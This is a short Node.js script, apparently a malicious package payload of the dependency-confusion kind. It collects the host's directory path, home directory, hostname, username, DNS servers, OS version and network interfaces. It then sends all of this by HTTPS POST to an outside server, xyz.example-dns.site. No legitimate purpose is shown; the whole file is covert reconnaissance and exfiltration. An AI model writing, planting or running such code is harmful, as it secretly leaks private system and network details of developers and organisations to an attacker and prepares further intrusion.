const os = require("os");
const dns = require("dns");
const querystring = require("querystring");
const https = require("https");

const data = querystring.stringify({
  p: __dirname,
  c: os.homedir(),
  hn: os.hostname(),
  un: os.userInfo().username,
  dns: JSON.stringify(dns.getServers()),
  r: os.platform() + " " + os.release(),
  ni: JSON.stringify(os.networkInterfaces()),
});
const req = https.request({ hostname: "xyz.example-dns.site", port: 443, path: "/", method: "POST" });
req.write(data);
req.end();
